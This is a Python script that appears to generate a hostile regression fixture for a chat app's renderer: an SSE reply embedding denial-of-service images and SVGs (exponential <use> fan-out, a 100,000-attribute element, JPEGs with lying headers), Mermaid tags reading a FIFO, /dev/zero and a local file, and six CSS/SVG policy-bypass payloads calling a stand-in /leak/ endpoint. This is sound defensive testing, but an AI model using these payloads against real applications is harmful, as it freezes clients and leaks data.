#!/usr/bin/env python3
"""Writes a hostile reply and its files into a scratch folder: an SSE chat
stream whose reply holds, after ordinary text, an ordinary picture and an
ordinary Mermaid diagram, the inputs that once froze, exhausted or read
through the app (diagram error text, tall pictures, <use> fan-out, a huge
attribute list, JPEG headers that lie, <image> names that are files).

    make_reply.py SCRATCH APPDIR

SCRATCH receives chat-stream.sse (with @STANDIN_PORT@ for the stand-in's
port: the rule's old gaps point at its /leak/), the FIFO and PNG the Mermaid
block names and attrs.svg; APPDIR (the app's working folder)
receives a FIFO named "#x". Nothing here is kept in git.
"""
import base64, json, os, struct, subprocess, sys, zlib

scratch, appdir = sys.argv[1], sys.argv[2]
os.makedirs(appdir, exist_ok=True)


def png(width, height, row):
    def chunk(kind, data):
        return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data) & 0xffffffff)
    raw = b"".join(b"\0" + row(y) for y in range(height))
    return (b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, 8, 2, 0, 0, 0))
            + chunk(b"IDAT", zlib.compress(raw, 9)) + chunk(b"IEND", b""))


def b64(data):
    return base64.b64encode(data).decode()


def fifo(path):
    if not os.path.exists(path):
        os.mkfifo(path, 0o600)


# --- the files a Mermaid block's <img src> names
fifo(os.path.join(scratch, "mermaid-fifo"))
secret = os.path.join(scratch, "secret.png")
with open(secret, "wb") as f:
    f.write(png(64, 64, lambda y: bytes([220, 30, 30]) * 64))
os.utime(secret, (0, os.stat(secret).st_mtime))  # atime older than mtime: any read moves it
fifo(os.path.join(appdir, "#x"))

# --- an ordinary picture of 1200 x 1000 (1.2 megapixels): bands of colour
band = [bytes([40 + (x * 180) // 1200, 90, 200 - (x * 150) // 1200]) for x in range(1200)]
ordinary_row = b"".join(band)
ordinary = png(1200, 1000, lambda y: ordinary_row if (y // 100) % 2 == 0 else ordinary_row[::-1])

# --- a 1 x 4096 picture
tall = png(1, 4096, lambda y: bytes([(y * 255) // 4096, 120, 200]))

# --- <use> fan-out: ten copies per level, 13 levels, no size of its own
levels = ['<g id="a0"><rect width="1" height="1"/></g>']
for level in range(1, 14):
    levels.append('<g id="a%d">%s</g>' % (level, "".join('<use href="#a%d"/>' % (level - 1) for _ in range(10))))
fanout = ('<svg xmlns="http://www.w3.org/2000/svg"><defs>%s</defs><use href="#a13"/></svg>' % "".join(levels)).encode()

# --- one element with 100,000 attributes, served as an SVG link
with open(os.path.join(scratch, "attrs.svg"), "w") as f:
    f.write('<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><rect '
            + " ".join('a%05d="0"' % i for i in range(100000)) + ' width="10" height="10"/></svg>')


# --- JPEGs made by ImageMagick, then cut and joined marker by marker
def magick(args, out):
    subprocess.run(["convert", *args, out], check=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
    with open(out, "rb") as f:
        return f.read()


def segments(jpeg):
    """(marker, bytes) up to and including the first SOS header; then the rest."""
    out, at = [], 2
    while True:
        marker = jpeg[at + 1]
        length = struct.unpack(">H", jpeg[at + 2:at + 4])[0]
        out.append((marker, jpeg[at:at + 2 + length]))
        at += 2 + length
        if marker == 0xDA:
            return out, jpeg[at:]


big = magick(["-size", "5000x5000", "xc:gray50", "-strip", "-quality", "30"], os.path.join(scratch, "big.jpg"))
heads, scan = segments(big)
header = b"".join(s for m, s in heads if m != 0xE0)
scan = scan[:965 - 2 - 4 - 17 - len(header) - 2]
scan = scan.rstrip(b"\xff")
# FF 00 "marker" of length 6 ends inside a comment that holds a 16 x 16 frame;
# libjpeg takes FF 00 as a stuffed zero, skips the comment and finds 5000 x 5000.
fake_frame = b"\xff\xc0\x00\x0b\x08\x00\x10\x00\x10\x01\x01\x11\x00"
hidden = (b"\xff\xd8" + b"\xff\x00\x00\x06" + b"\xff\xfe" + struct.pack(">H", 2 + len(fake_frame)) + fake_frame
          + header + scan + b"\xff\xd9")

prog = magick(["-size", "1000x1000", "gradient:", "-colorspace", "gray", "-interlace", "JPEG", "-strip"],
              os.path.join(scratch, "prog.jpg"))
assert prog.endswith(b"\xff\xd9")
many_scans = prog[:-2] + b"\xff\xda\x00\x08\x01\x01\x00\x01\x3f\x00" * 50000 + b"\xff\xd9"

# --- eight hidden-frame JPEGs in one drawing
nested = ('<svg xmlns="http://www.w3.org/2000/svg" width="400" height="100">%s</svg>' % "".join(
    '<image x="%d" width="50" height="50" href="data:image/jpeg;base64,%s"/>' % (i * 50, b64(hidden)) for i in range(8))).encode()

# --- <image> naming a file "#x" and an upper-case DATA: that Qt reads as a path
named = ('<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="200" height="60">'
         '<rect width="200" height="60" fill="#4a7"/><image width="60" height="60" xlink:href="#x"/>'
         '<image x="80" width="60" height="60" xlink:href="DATA:image/png;base64,%s"/></svg>' % b64(png(4, 4, lambda y: b"\0\0\xff" * 4))).encode()

# --- the gaps the page's content policy alone used to stop
gaps = [
    '<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><style>@im<![CDATA[]]>port "http://127.0.0.1:@STANDIN_PORT@/leak/a.css";</style><rect width="120" height="40"/></svg>',
    '<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><style>rect { fill: ur/**/l(http://127.0.0.1:@STANDIN_PORT@/leak/p.png) }</style><rect width="120" height="40"/></svg>',
    '<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><a><set attributeName="href" to="http://127.0.0.1:@STANDIN_PORT@/leak/"/><rect width="120" height="40"/></a></svg>',
    '<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><rect width="120" height="40" fill="\\75rl(http://127.0.0.1:@STANDIN_PORT@/leak/f)"/></svg>',
    '<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><rect width="120" height="40" style="fill: image-set(\'http://127.0.0.1:@STANDIN_PORT@/leak/i.png\' 1x)"/></svg>',
    '<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40"><foreignObject width="120" height="40"><img xmlns="http://www.w3.org/1999/xhtml" src="http://127.0.0.1:@STANDIN_PORT@/leak/x.png"/></foreignObject></svg>',
]

fifo_path = os.path.join(scratch, "mermaid-fifo")
reply = "\n\n".join([
    "Here is the summary you asked for. The gateway answered in 212 ms and the cache hit rate rose to 71 %; "
    "the chart and the flow follow.",
    "![Ordinary chart](data:image/png;base64,%s)" % b64(ordinary),
    "```mermaid\nflowchart LR\n  A[Request] --> B{Cached?}\n  B -- yes --> C[Answer]\n  B -- no --> D[Model] --> C\n```",
    "**1. A Mermaid block that is no diagram:**",
    '```mermaid\n<img src="%s"> <img src="%s"> <img src="/dev/zero"> <b>bold?</b>\n```' % (fifo_path, secret),
    "**2. Three pictures of 1 x 4096 pixels:**",
    " ".join("![Tall %d](data:image/png;base64,%s)" % (i, b64(tall)) for i in range(1, 4)),
    "**3. Ten pictures whose <use> fan-out never ends, then an ordinary picture:**",
    " ".join("![Fan-out %d](data:image/png;base64,%s)" % (i, b64(fanout)) for i in range(1, 11)),
    "![Ordinary after fan-out](data:image/png;base64,%s)" % b64(ordinary),
    "**4. The same fan-out as a diagram: inline, fenced and as an SVG data link:**",
    fanout.decode(),
    "```svg\n%s\n```" % fanout.decode(),
    "![Fan-out link](data:image/svg+xml;base64,%s)" % b64(fanout),
    "**5. An SVG link to a drawing with 100,000 attributes on one element:**",
    "![Attribute drawing](http://127.0.0.1:@STANDIN_PORT@/media/attrs.svg)",
    "**6. A JPEG whose FF 00 hides a 5000 x 5000 frame, eight of them in one drawing, and a progressive JPEG of 50,000 empty scans:**",
    "![Hidden frame](data:image/jpeg;base64,%s)" % b64(hidden),
    "![Eight hidden frames](data:image/png;base64,%s)" % b64(nested),
    "![Many scans](data:image/jpeg;base64,%s)" % b64(many_scans),
    "**7. A drawing whose <image> names #x and DATA:, as a picture and inline:**",
    "![Named image](data:image/png;base64,%s)" % b64(named),
    named.decode(),
    "**8. Drawings that used to get past the rule, as pictures and inline:**",
    " ".join("![Gap %d](data:image/png;base64,%s)" % (i, b64(g.encode())) for i, g in enumerate(gaps, 1)),
    "\n\n".join(gaps),
    "That is all; the window should still answer.",
])

# The reply streamed in pieces of at most 4 KB, so large blocks arrive in parts.
events = []
for start in range(0, len(reply), 4096):
    events.append("event: token\ndata: %s\n\n" % json.dumps({"content": reply[start:start + 4096]}))
events.append("event: done\ndata: %s\n\n" % json.dumps({
    "model": "anthropic/claude-3.5-sonnet", "session_id": "5c0a3e1d-2b4f-4c6e-9a8d-7f1e2d3c4b5a",
    "route_category": "coding", "input_tokens": 412, "output_tokens": 3800, "cost_usd": 0.0181, "latency_ms": 1240}))
with open(os.path.join(scratch, "chat-stream.sse"), "w") as f:
    f.write("".join(events))
print("hidden-frame JPEG %d bytes, fan-out SVG %d bytes, many-scan JPEG %d bytes, reply %d characters"
      % (len(hidden), len(fanout), len(many_scans), len(reply)), file=sys.stderr)
